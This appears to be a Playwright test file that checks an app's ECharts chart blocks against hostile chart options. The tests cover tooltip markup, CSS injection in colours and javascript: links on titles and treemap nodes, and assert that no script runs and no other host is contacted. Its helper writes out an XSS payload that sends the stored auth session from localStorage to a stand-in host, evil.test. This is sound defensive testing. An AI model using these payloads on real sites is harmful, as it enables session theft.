// Hostile chart options in Chromium, through the blocks check page of the test build: hovering and
// clicking a chart runs no script of the option's and fetches nothing from another host, and a
// chart's web link opens in a new window, never in the page.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import type { BrowserContext, Page } from 'playwright-core';
import { useEnv } from '../support/env.ts';

// The check page's functions these tests use, and the mark the option's script would leave.
type ChecksWindow = {
  __blocksChecks: { show(props: Record<string, unknown>): void; chartEvents: string[]; watchChart(index: number): Promise<void> };
  __pwned?: string[];
};

const env = useEnv({ resetEach: false });

/** Script that marks the page and sends the stored session to another host. */
const steal = (tag: string) =>
  `window.__pwned=(window.__pwned||[]).concat('${tag}');new Image().src='http://evil.test/${tag}?'+encodeURIComponent(localStorage.getItem('nestwise-auth'))`;
const markup = (tag: string) => `<img src="http://evil.test/${tag}.png" onerror="${steal(tag)}">`;
const scriptLink = (tag: string) => `javascript:${steal(tag)};void 0`;

const BARS = { xAxis: { data: ['一', '二', '三'] }, yAxis: {}, series: [{ type: 'bar', data: [5, 20, 36] }] };
const PIE = (extra: Record<string, unknown> = {}) => ({ type: 'pie', radius: '90%', data: [{ name: '甲', value: 1 }], ...extra });
const TOOLBOX = { left: 0, top: 0, itemSize: 30, padding: 0 };

interface Case {
  name: string;
  option: Record<string, unknown>;
  /** Where the pointer goes, as fractions of the chart's box; none: drawing alone. */
  act?: { kind: 'hover' | 'click'; x: number; y: number };
  /** What a hostile data view shows as its header, once opened. */
  header?: string;
}

const CASES: Case[] = [
  {
    name: 'markup in the tooltip formatter',
    option: { ...BARS, tooltip: { trigger: 'axis', formatter: `{b}: {c}<br/>${markup('tooltip')}` } },
    act: { kind: 'hover', x: 0.5, y: 0.6 },
  },
  {
    name: "markup in a series' own tooltip formatter",
    option: { tooltip: {}, series: [PIE({ tooltip: { formatter: markup('series-tooltip') } })] },
    act: { kind: 'hover', x: 0.5, y: 0.5 },
  },
  {
    name: "style text in a series' colour, pasted into the tooltip's marker",
    option: { tooltip: {}, series: [PIE({ itemStyle: { color: 'red;background-image:url(http://evil.test/marker.png)' } })] },
    act: { kind: 'hover', x: 0.5, y: 0.5 },
  },
  {
    name: "the tooltip's extra style text with an address",
    option: { tooltip: { extraCssText: 'background-image:url(http://evil.test/extra.png)' }, series: [PIE()] },
    act: { kind: 'hover', x: 0.5, y: 0.5 },
  },
  {
    name: 'a script link on the title, opened in the page',
    option: { title: { text: '点这里看看详情', link: scriptLink('title'), target: 'self', left: 'center', top: 'middle', textStyle: { fontSize: 48 } } },
    act: { kind: 'click', x: 0.5, y: 0.5 },
  },
  {
    name: 'a script link on the subtitle, opened in a new window',
    option: { title: { text: '', subtext: '点这里看看详情', sublink: scriptLink('subtitle'), left: 'center', top: 'middle', subtextStyle: { fontSize: 48 } } },
    act: { kind: 'click', x: 0.5, y: 0.5 },
  },
  {
    name: 'a script link on a treemap node',
    option: { series: [{ type: 'treemap', nodeClick: 'link', animation: false, breadcrumb: { show: false }, data: [{ name: '甲', value: 1, link: scriptLink('treemap'), target: '_self' }] }] },
    act: { kind: 'click', x: 0.5, y: 0.5 },
  },
  {
    name: "markup in the data view's texts",
    option: { ...BARS, toolbox: { ...TOOLBOX, feature: { dataView: { lang: [markup('data-view'), '关闭', '刷新'] } } } },
    act: { kind: 'click', x: 0, y: 0 },
    header: markup('data-view'),
  },
  {
    name: "style text in the data view's button colour",
    option: { ...BARS, toolbox: { ...TOOLBOX, feature: { dataView: { buttonColor: 'red;background-image:url(http://evil.test/button.png)' } } } },
    act: { kind: 'click', x: 0, y: 0 },
    header: '数据视图',
  },
  { name: 'an image element of the graphic component', option: { graphic: [{ type: 'image', left: 10, top: 10, style: { image: 'http://evil.test/graphic.png', width: 50, height: 50 } }] } },
  { name: 'image symbols', option: { ...BARS, series: [{ type: 'line', symbol: 'image://http://evil.test/symbol.png', symbolSize: 20, data: [5, 20, 36] }] } },
  { name: 'an image legend icon', option: { legend: { icon: 'image://http://evil.test/legend.png' }, series: [PIE()] } },
  { name: 'a picture pattern as a colour', option: { series: [PIE({ itemStyle: { color: { image: 'http://evil.test/pattern.png', repeat: 'repeat' } } })] } },
  { name: 'a picture behind rich text', option: { title: { text: '{a|看}', textStyle: { rich: { a: { backgroundColor: { image: 'http://evil.test/rich.png' }, width: 40, height: 40 } } } } } },
];

/** Requests to hosts other than this machine's, in order; each gets a small page. */
function watchRequests(context: BrowserContext): Promise<string[]> {
  const foreign: string[] = [];
  return context
    .route('**/*', (route) => {
      const url = new URL(route.request().url());
      if (url.hostname === '127.0.0.1' || url.hostname === 'localhost') return route.continue();
      foreign.push(url.href);
      return route.fulfill({ contentType: 'text/html', body: '<p>another host</p>' });
    })
    .then(() => foreign);
}

/**
 * Lets the page finish what the last action started: two frames (ECharts draws in frames) and a
 * request of the page's own, which goes out after any the action made.
 */
async function settle(page: Page): Promise<void> {
  await page.evaluate(async () => {
    for (let frame = 0; frame < 2; frame += 1) await new Promise((resolve) => requestAnimationFrame(resolve));
    await fetch(`/?settle=${Math.random()}`, { cache: 'no-store' });
  });
}

async function showChart(page: Page, option: Record<string, unknown>): Promise<{ x: number; y: number; width: number; height: number }> {
  await page.goto(`${env.app}/checks/blocks.html`);
  await page.waitForFunction(() => (window as unknown as ChecksWindow).__blocksChecks !== undefined);
  await page.evaluate((markdown) => (window as unknown as ChecksWindow).__blocksChecks.show({ markdown }), '```echarts\n' + JSON.stringify(option) + '\n```');
  // ECharts' own box; a chart with nothing to draw has no canvas in it.
  await page.waitForSelector('.chart-block-canvas[_echarts_instance_] > div');
  await page.evaluate(() => (window as unknown as ChecksWindow).__blocksChecks.watchChart(0));
  return (await page.locator('.chart-block-canvas').boundingBox())!;
}

describe('hostile chart options', () => {
  for (const c of CASES) {
    test(`${c.name}: no script runs, nothing is fetched from another host`, async () => {
      const { context, page } = await env.newPage();
      const foreign = await watchRequests(context);
      await page.addInitScript(() => localStorage.setItem('nestwise-auth', '{"state":{"token":"secret"}}'));
      const box = await showChart(page, c.option);
      await settle(page);
      if (c.act) {
        // A corner means the toolbox's first icon, at the chart's corner.
        const x = box.x + Math.max(15, c.act.x * box.width);
        const y = box.y + Math.max(15, c.act.y * box.height);
        await page.mouse.move(x - 30, y - 30);
        if (c.act.kind === 'hover') {
          await page.mouse.move(x, y, { steps: 3 });
          await page.waitForFunction(() => (window as unknown as ChecksWindow).__blocksChecks.chartEvents.includes('showTip'));
        } else {
          await page.mouse.click(x, y);
        }
      }
      if (c.header !== undefined) {
        // The data view opened, its header showing the option's text as text.
        await page.waitForSelector('.chart-block-canvas h4');
        assert.equal(await page.textContent('.chart-block-canvas h4'), c.header);
        await page.getByText('关闭', { exact: true }).waitFor();
      }
      await settle(page);
      // A script address opened in the page would have replaced it.
      assert.equal(page.url(), `${env.app}/checks/blocks.html`);
      assert.deepEqual(await page.evaluate(() => (window as unknown as ChecksWindow).__pwned ?? []), []);
      assert.deepEqual(foreign, []);
      assert.equal(context.pages().length, 1, 'no window was opened');
      await context.close();
    });
  }

  test("a title's web link opens in a new window that cannot reach the page", async () => {
    const { context, page } = await env.newPage();
    const foreign = await watchRequests(context);
    const box = await showChart(page, { title: { text: '点这里看看详情', link: 'https://example.com/report', target: 'self', left: 'center', top: 'middle', textStyle: { fontSize: 48 } } });
    const [popup] = await Promise.all([context.waitForEvent('page'), page.mouse.click(box.x + box.width / 2, box.y + box.height / 2)]);
    await popup.waitForLoadState();
    assert.equal(popup.url(), 'https://example.com/report');
    assert.deepEqual(foreign, ['https://example.com/report']);
    assert.equal(await popup.evaluate(() => window.opener), null);
    assert.equal(page.url(), `${env.app}/checks/blocks.html`);
    await context.close();
  });
});
